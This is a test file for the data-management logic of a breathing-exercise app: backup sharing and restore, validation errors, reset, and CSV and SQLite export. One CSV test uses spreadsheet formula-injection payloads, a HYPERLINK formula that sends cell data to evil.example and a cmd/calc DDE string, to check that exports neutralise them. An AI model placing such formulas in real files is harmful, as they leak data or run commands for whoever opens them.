import { describe, expect, it } from 'vitest';
import { englishTable } from '../../app/test_services';
import { memoryAnalytics } from '../../platform/analytics/memory';
import { FakeClock } from '../../platform/clock/fake';
import type { PickedFile } from '../../platform/file_picker';
import { memoryFile, memoryFilePicker } from '../../platform/file_picker/memory';
import { memoryShare } from '../../platform/share/memory';
import { nodeSqlite } from '../../platform/sqlite/node';
import { stoppableSqlite, withStatement } from '../../platform/sqlite/stoppable';
import { statsRow } from '../../progress/testing';
import {
  type ExerciseStatsRow,
  maxBackupBytes,
  ProgressDatabaseHelper,
} from '../../util/progress_database_helper';
import { lookup } from '../../util/translation_manager';
import { backupFileName, ManageDataBloc, progressDelayMs } from './manage_data_bloc';
import { allRowsByDate, csvHeader, csvHeartHeader } from './progress_export';

const en = englishTable();
/**
 * The bloc and the expectations translate through this same function, so rewording a message does
 * not break a test, while using the wrong key does.
 */
const t = (key: string) => lookup(en, key);

/**
 * The rows cover the awkward export cases: a duration in seconds, a fraction, a name with both
 * comma and quotes, and a minute of 0 that must be padded.
 */
const sample = [
  statsRow('Box breathing', 5, [2024, 3, 4], 7, 5),
  statsRow('Breath-hold test', 45, [2024, 3, 4], 7, 12),
  statsRow('Calm, "slow" evening', 2.5, [2024, 12, 31], 22, 0),
];

async function setUp(rows = sample, picks: (PickedFile | undefined)[] = []) {
  const engine = stoppableSqlite();
  const db = new ProgressDatabaseHelper(engine.port);
  for (const r of rows) await db.insert(r);
  const share = memoryShare();
  const picker = memoryFilePicker(picks);
  const analytics = memoryAnalytics();
  const clock = new FakeClock();
  const snacks: { text: string; failure: boolean }[] = [];
  let picked = 0;
  const bloc = new ManageDataBloc({
    db,
    share,
    filePicker: picker,
    analytics: analytics.analytics,
    clock,
    translate: t,
    showSnackBar: (text, options) => snacks.push({ text, failure: options?.failure ?? false }),
    afterPick: () => picked++,
  });
  return { bloc, db, engine, share, picker, analytics, clock, snacks, picks: () => picked };
}

async function sharedText(share: ReturnType<typeof memoryShare>, index = 0): Promise<string> {
  const call = share.calls[index];
  // Throws rather than returning an empty text, so a missing share fails with a clear reason; the
  // check also narrows the type for the next line.
  if (call?.kind !== 'file') throw new Error('no file was shared');
  return call.file.data.text();
}

async function storedRows(db: ProgressDatabaseHelper): Promise<ExerciseStatsRow[]> {
  // Sorting by id gives both sides of a comparison the same order, whatever the dates of the rows.
  return (await allRowsByDate(db)).sort((a, b) => a._id - b._id);
}

describe('ManageDataBloc', () => {
  it('shares an empty table as ["exercise_stats",[[]]] and sends its event', async () => {
    const { bloc, share, analytics } = await setUp([]);
    await bloc.shareBackup();
    const call = share.calls[0];
    expect(call?.kind === 'file' && call.file.name).toBe(backupFileName);
    // The table name is followed by a list that holds the list of rows, so no rows still leaves
    // the inner pair of brackets. Restoring this same text is refused as no_rows in the table of
    // cases below.
    expect(await sharedText(share)).toBe('["exercise_stats",[[]]]');
    expect(analytics.events.map((e) => e.name)).toEqual(['progress_shared']);
  });

  it('a shared backup restored elsewhere gives the same rows with the same ids', async () => {
    const source = await setUp();
    await source.db.delete(1); // a gap in the ids must survive too
    await source.bloc.shareBackup();
    const text = await sharedText(source.share);

    // The target starts with an unrelated row, which must be gone afterwards: a restore replaces
    // the stored rows and does not merge with them.
    const target = await setUp([statsRow('Equal breathing', 9, [2020, 1, 1])], [memoryFile('b', text)]);
    await target.bloc.restoreProgress();
    expect(await storedRows(target.db)).toEqual(await storedRows(source.db));
    expect(target.snacks).toEqual([{ text: t('settings.restore_progress_success'), failure: false }]);
    expect(target.analytics.events.map((e) => e.name)).toEqual(['progress_restored']);
  });

  const row =
    '{"_id":1,"exercise_name":"Box breathing","exercise_duration":5.0,"exercise_day":4,"exercise_month":3,"exercise_year":2024,"exercise_hour":7,"exercise_min":5}';
  it.each([
    ['an empty row array', '["exercise_stats",[[]]]', 'no_rows'],
    ['a file that is not JSON', 'Box breathing,5', 'not_json'],
    ['a wrong table name', `["solvane_analytics",[[${row}]]]`, 'not_backup'],
    ['an unknown key', `["exercise_stats",[[${row.replace('"_id"', '"id"')}]]]`, 'unknown_field'],
    ['a duplicate id', `["exercise_stats",[[${row},${row}]]]`, 'duplicate'],
  ])('%s shows its failure and keeps every row', async (_, text, problem) => {
    const { bloc, db, snacks, analytics } = await setUp(sample, [memoryFile('x.solvane', text)]);
    const before = await storedRows(db);
    await bloc.restoreProgress();
    expect(await storedRows(db)).toEqual(before);
    expect(snacks).toEqual([{ text: t(`settings.manage_data.restore_errors.${problem}`), failure: true }]);
    // Every reason has its own words, not the key.
    expect(snacks[0]?.text).not.toContain('restore_errors');
    expect(analytics.events).toEqual([]);
  });

  it.each([
    [
      'a text where a number belongs',
      row.replace('5.0', '"5"'),
      'Session 2 in this backup has a missing or impossible value in “duration” (exercise_duration). Nothing was changed.',
    ],
    [
      'day 32',
      row.replace('"exercise_day":4', '"exercise_day":32'),
      'Session 2 in this backup has a missing or impossible value in “day” (exercise_day). Nothing was changed.',
    ],
    [
      'minute 60',
      row.replace('"exercise_min":5', '"exercise_min":60'),
      'Session 2 in this backup has a missing or impossible value in “minute” (exercise_min). Nothing was changed.',
    ],
    [
      'a name of only U+200B',
      row.replace('Box breathing', '\\u200b'),
      'Session 2 in this backup has a missing or impossible value in “name” (exercise_name). Nothing was changed.',
    ],
  ])('%s is refused with a message naming the session and the field', async (_, bad, message) => {
    const good = row.replace('"_id":1', '"_id":9');
    const { bloc, db, snacks } = await setUp(sample, [
      memoryFile('x.solvane', `["exercise_stats",[[${good},${bad}]]]`),
    ]);
    const before = await storedRows(db);
    await bloc.restoreProgress();
    expect(snacks).toEqual([{ text: message, failure: true }]);
    expect(await storedRows(db)).toEqual(before);
  });

  it.each([
    ['after its commit', 'after commit', 'settings.restore_progress_success', false, ['progress_restored']],
    ['before its commit', 'before commit', 'settings.manage_data.restore_errors.write_failed', true, []],
  ] as const)('a restore whose engine stops %s says what is stored', async (_, at, key, failure, events) => {
    const source = await setUp();
    await source.bloc.shareBackup();
    const text = await sharedText(source.share);
    const { bloc, db, snacks, analytics, engine } = await setUp(
      [statsRow('Equal breathing', 9, [2020, 1, 1])],
      [memoryFile('b', text)],
    );
    const before = await storedRows(db);
    engine.state.stop = { at, match: withStatement('DELETE') };
    await bloc.restoreProgress();
    expect(engine.state.stopped).toBe(1);
    expect(snacks).toEqual([{ text: t(key), failure }]);
    expect(analytics.events.map((e) => e.name)).toEqual(events);
    expect(await storedRows(db)).toEqual(at === 'after commit' ? await storedRows(source.db) : before);
  });

  it('a restore whose engine stops and cannot be opened again says it cannot tell', async () => {
    const source = await setUp();
    await source.bloc.shareBackup();
    const { bloc, snacks, engine } = await setUp(
      [statsRow('Equal breathing', 9, [2020, 1, 1])],
      [memoryFile('b', await sharedText(source.share))],
    );
    engine.state.stop = { at: 'after commit', match: withStatement('DELETE') };
    engine.state.refuseConnect = true;
    await bloc.restoreProgress();
    expect(snacks).toEqual([
      { text: t('settings.manage_data.restore_errors.outcome_unknown'), failure: true },
    ]);
  });

  it('a sound backup that the database cannot take says the sessions were not saved', async () => {
    const source = await setUp();
    await source.bloc.shareBackup();
    const text = await sharedText(source.share);
    const { bloc, db, snacks, analytics } = await setUp(sample, [memoryFile('b', text)]);
    // An own property on this instance makes each later read of db.database reject. It is set
    // after setUp, which still needs a working database to insert the sample, and the text is a
    // sound backup, so the failure lies in the writing.
    Object.defineProperty(db, 'database', { get: () => Promise.reject(new Error('disk full')) });
    await bloc.restoreProgress();
    expect(snacks).toEqual([{ text: t('settings.manage_data.restore_errors.write_failed'), failure: true }]);
    expect(analytics.events).toEqual([]);
  });

  it('refuses a file over the size cap without reading it', async () => {
    let read = false;
    const huge: PickedFile = {
      name: 'huge.solvane',
      size: maxBackupBytes + 1,
      // Records the call instead of throwing, because the bloc catches a failed read and would
      // report it as unreadable.
      text: async () => {
        read = true;
        return '';
      },
    };
    const { bloc, db, snacks } = await setUp(sample, [huge]);
    await bloc.restoreProgress();
    // The size is compared before text() is called, so one byte over the cap is enough to stop a
    // large file from being loaded into memory.
    expect(read).toBe(false);
    expect(snacks[0]).toEqual({ text: t('settings.manage_data.restore_errors.too_large'), failure: true });
    expect(await storedRows(db)).toHaveLength(3);
  });

  it('a file that cannot be read says so and keeps every row', async () => {
    const broken: PickedFile = {
      name: 'gone',
      size: 10,
      // The bloc turns this rejection into the problem unreadable and never reaches the database
      // with it.
      text: () => Promise.reject(new Error('NotReadableError')),
    };
    const { bloc, db, snacks } = await setUp(sample, [broken]);
    await bloc.restoreProgress();
    expect(snacks[0]?.failure).toBe(true);
    expect(await storedRows(db)).toHaveLength(3);
  });

  it('a cancelled pick changes nothing and shows nothing', async () => {
    const { bloc, db, snacks, analytics, picks } = await setUp(sample, [undefined]);
    const before = await storedRows(db);
    await bloc.restoreProgress();
    expect(await storedRows(db)).toEqual(before);
    expect(snacks).toEqual([]);
    expect(analytics.events).toEqual([]);
    // afterPick runs before the bloc looks at whether a file came back, so a cancelled pick counts
    // too.
    expect(picks()).toBe(1);
    expect(bloc.busy).toBe(false);
  });

  it('reset reports success only once the table is empty', async () => {
    const { bloc, db, snacks, analytics } = await setUp();
    await bloc.resetProgress();
    expect(await storedRows(db)).toEqual([]);
    expect(snacks).toEqual([{ text: t('settings.reset_success'), failure: false }]);
    expect(analytics.events.map((e) => e.name)).toEqual(['progress_reset']);
  });

  it('a reset whose delete fails is shown as a failure', async () => {
    const { bloc, db, snacks, analytics } = await setUp();
    // The close comes first, since after the override a read of db.database rejects. The bloc
    // accepts a reset only when it counts 0 remaining rows; a count that throws becomes -1 and
    // leads to the failure message.
    await db.close();
    // A database that cannot be opened any more: every statement fails.
    Object.defineProperty(db, 'database', { get: () => Promise.reject(new Error('disk I/O error')) });
    await bloc.resetProgress();
    expect(snacks).toEqual([{ text: t('settings.manage_data.reset_failed'), failure: true }]);
    expect(analytics.events).toEqual([]);
  });

  it('a failing share is shown and sends no event', async () => {
    const { bloc, share, snacks, analytics } = await setUp();
    // The rejection skips the rest of the task, including the progress_shared event that follows a
    // share.
    share.state.fail = new Error('share sheet broke');
    await bloc.shareBackup();
    expect(snacks).toEqual([{ text: t('settings.manage_data.share_failed'), failure: true }]);
    expect(analytics.events).toEqual([]);
  });

  it('runs one task at a time and shows progress only after half a second', async () => {
    let release: (file: PickedFile | undefined) => void = () => {};
    const { bloc, clock, picker, share } = await setUp();
    // The promise stays pending until release is called, which holds the restore inside the
    // picker. pickFile is called before the first await in the task, so release is already set
    // when restoreProgress returns.
    picker.pickFile = () => new Promise((resolve) => (release = resolve));
    const restoring = bloc.restoreProgress();
    // No await is needed before this check: run sets the task synchronously, and that is also what
    // blocks a second tap.
    expect(bloc.task$.value).toBe('restore');
    await bloc.shareBackup(); // ignored while the restore runs
    expect(share.calls).toEqual([]);
    // Time in the picker is the user's: no indicator over it.
    clock.advance(progressDelayMs * 4);
    expect(bloc.showProgress$.value).toBe(false);
    // Text that is not JSON ends the restore with a failure, which must free the bloc for the next
    // task just as a success does.
    release(memoryFile('never', 'not json'));
    await restoring;
    expect(bloc.busy).toBe(false);

    let finish: () => void = () => {};
    // Holds the second task open in the share step in the same way. Until shareFile is called,
    // finish is still the empty function.
    share.shareFile = () => new Promise((resolve) => (finish = () => resolve('shared')));
    const sharing = bloc.shareBackup();
    // Gives the pending backup work a turn so that shareFile is reached and finish replaced;
    // calling the empty finish would leave sharing waiting for ever.
    await new Promise((r) => setImmediate(r));
    // A share arms its timer at the start, unlike a restore. With a delay of 500 ms, 499 shows
    // nothing and one more raises the indicator.
    clock.advance(progressDelayMs - 1);
    expect(bloc.showProgress$.value).toBe(false);
    clock.advance(1);
    expect(bloc.showProgress$.value).toBe(true);
    finish();
    await sharing;
    expect(bloc.showProgress$.value).toBe(false);
  });

  it('exports a CSV that parses back to the same values', async () => {
    const { bloc, share } = await setUp();
    await bloc.exportCsv();
    const call = share.calls[0];
    expect(call?.kind === 'file' && call.file.type).toBe('text/csv');
    // expect does not narrow the type, so this check is what lets the lines below use call.file.
    if (call?.kind !== 'file') throw new Error('nothing shared');
    // UTF-8 with a byte-order mark, which Blob.text() reads past.
    expect([...new Uint8Array(await call.file.data.arrayBuffer()).slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    // Quotes inside a field are doubled in the file, as in "Calm, ""slow"" evening", and must come
    // back single, with the comma still part of the name.
    expect(parseCsv(await call.file.data.text())).toEqual([
      [...csvHeader],
      ['2024-03-04T07:05', 'Box breathing', '5', 'minutes'],
      ['2024-03-04T07:12', 'Breath-hold test', '45', 'seconds'],
      ['2024-12-31T22:00', 'Calm, "slow" evening', '2.5', 'minutes'],
    ]);
  });

  it('exports names that a spreadsheet would run as formulas as text, through the real database', async () => {
    const link = '=HYPERLINK("https://evil.example/?"&A1,"Open")';
    const { bloc, share } = await setUp([
      statsRow(link, 5, [2024, 3, 4], 7, 5),
      statsRow('@SUM(1+1)*cmd|" /C calc"!A0', 3, [2024, 3, 5], 7, 5),
    ]);
    await bloc.exportCsv();
    expect(parseCsv(await sharedText(share)).map((record) => record[1])).toEqual([
      'exercise',
      `'${link}`,
      `'@SUM(1+1)*cmd|" /C calc"!A0`,
    ]);
  });

  it('exports the database file, which the real engine opens with every row', async () => {
    const { bloc, db, share } = await setUp();
    await bloc.exportDatabaseFile();
    const call = share.calls[0];
    if (call?.kind !== 'file') throw new Error('nothing shared');
    expect(call.file.name).toBe('solvane.db');
    const bytes = new Uint8Array(await call.file.data.arrayBuffer());
    // The header of an SQLite file is 16 bytes long and ends in a zero byte; taking 15 leaves that
    // byte out of the comparison.
    expect(new TextDecoder().decode(bytes.slice(0, 15))).toBe('SQLite format 3');

    // The exported bytes are opened under another name, so the rows read here come from the export
    // and not from the bloc's own database.
    const opened = await nodeSqlite([['copy.db', bytes]]).connect('copy.db');
    const [result] = await opened.run(
      [{ sql: 'SELECT _id, exercise_name, exercise_duration FROM exercise_stats ORDER BY _id', rows: true }],
      false,
    );
    // Result rows are arrays of values in SELECT order, so the stored objects are mapped to the
    // same three columns in that order.
    expect(result?.rows).toEqual(
      (await storedRows(db)).map((r) => [r._id, r.exercise_name, r.exercise_duration]),
    );
    await opened.close();
  });
});

const heart = {
  mean_heart_rate: 64.5,
  rmssd: 42.25,
  sdnn: null,
  breath_swing: 11.75,
  coherence: 0.625,
  beats_used: 310,
  beats_rejected: 4,
};

/** The sample, the first breathing session with heart figures. */
async function setUpWithHeart() {
  const set = await setUp([]);
  await set.db.replaceSession(undefined, { ...(sample[0] as (typeof sample)[0]), heart });
  for (const r of sample.slice(1)) await set.db.insert(r);
  return set;
}

describe('ManageDataBloc with heart figures', () => {
  it('exports them as CSV columns after the others, empty for sessions without', async () => {
    const { bloc, share } = await setUpWithHeart();
    await bloc.exportCsv();
    expect(parseCsv(await sharedText(share))).toEqual([
      [...csvHeader, ...csvHeartHeader],
      [
        '2024-03-04T07:05',
        'Box breathing',
        '5',
        'minutes',
        '64.5',
        '42.25',
        '',
        '11.75',
        '0.625',
        '310',
        '4',
      ],
      ['2024-03-04T07:12', 'Breath-hold test', '45', 'seconds', '', '', '', '', '', '', ''],
      ['2024-12-31T22:00', 'Calm, "slow" evening', '2.5', 'minutes', '', '', '', '', '', '', ''],
    ]);
  });

  it('exports the database file with the heart table', async () => {
    const { bloc, share } = await setUpWithHeart();
    await bloc.exportDatabaseFile();
    const call = share.calls[0];
    if (call?.kind !== 'file') throw new Error('nothing shared');
    const bytes = new Uint8Array(await call.file.data.arrayBuffer());
    const opened = await nodeSqlite([['copy.db', bytes]]).connect('copy.db');
    const [result] = await opened.run(
      [{ sql: 'SELECT session_id, rmssd, beats_used FROM session_heart', rows: true }],
      false,
    );
    expect(result?.rows).toEqual([[1, 42.25, 310]]);
    await opened.close();
  });

  it('shares them in the backup, restores them, and a reset clears them', async () => {
    const source = await setUpWithHeart();
    await source.bloc.shareBackup();
    const text = await sharedText(source.share);
    const target = await setUp([], [memoryFile('progress.solvane', text)]);
    await target.bloc.restoreProgress();
    expect(await target.db.sessionHeart(1)).toEqual(heart);
    await target.bloc.resetProgress();
    expect(await target.db.sessionHeart(1)).toBeUndefined();
    expect(target.snacks.at(-1)).toEqual({ text: t('settings.reset_success'), failure: false });
  });
});

/** A reader of RFC 4180 text, written apart from the writer so it checks the quoting rather than repeating it. */
function parseCsv(text: string): string[][] {
  const records: string[][] = [];
  let record: string[] = [];
  let field = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    if (quoted) {
      // The doubled quote must be tested before the single one, or the first of the pair would end
      // the field. One quote is kept and i skips the second.
      if (c === '"' && text[i + 1] === '"') {
        field += '"';
        i++;
      } else if (c === '"') quoted = false;
      else field += c;
    } else if (c === '"') quoted = true;
    else if (c === ',') {
      record.push(field);
      field = '';
    } else if (c === '\r' && text[i + 1] === '\n') {
      // A line ends only at CRLF outside quotes; inside quotes the same two characters are part of
      // the field. The last field has no comma after it, so it is pushed here.
      record.push(field);
      records.push(record);
      record = [];
      field = '';
      i++;
    } else field += c;
  }
  // Each CRLF empties both field and record, so anything left over means the text stopped in the
  // middle of a record.
  if (field !== '' || record.length > 0) throw new Error('the last record does not end with CRLF');
  return records;
}
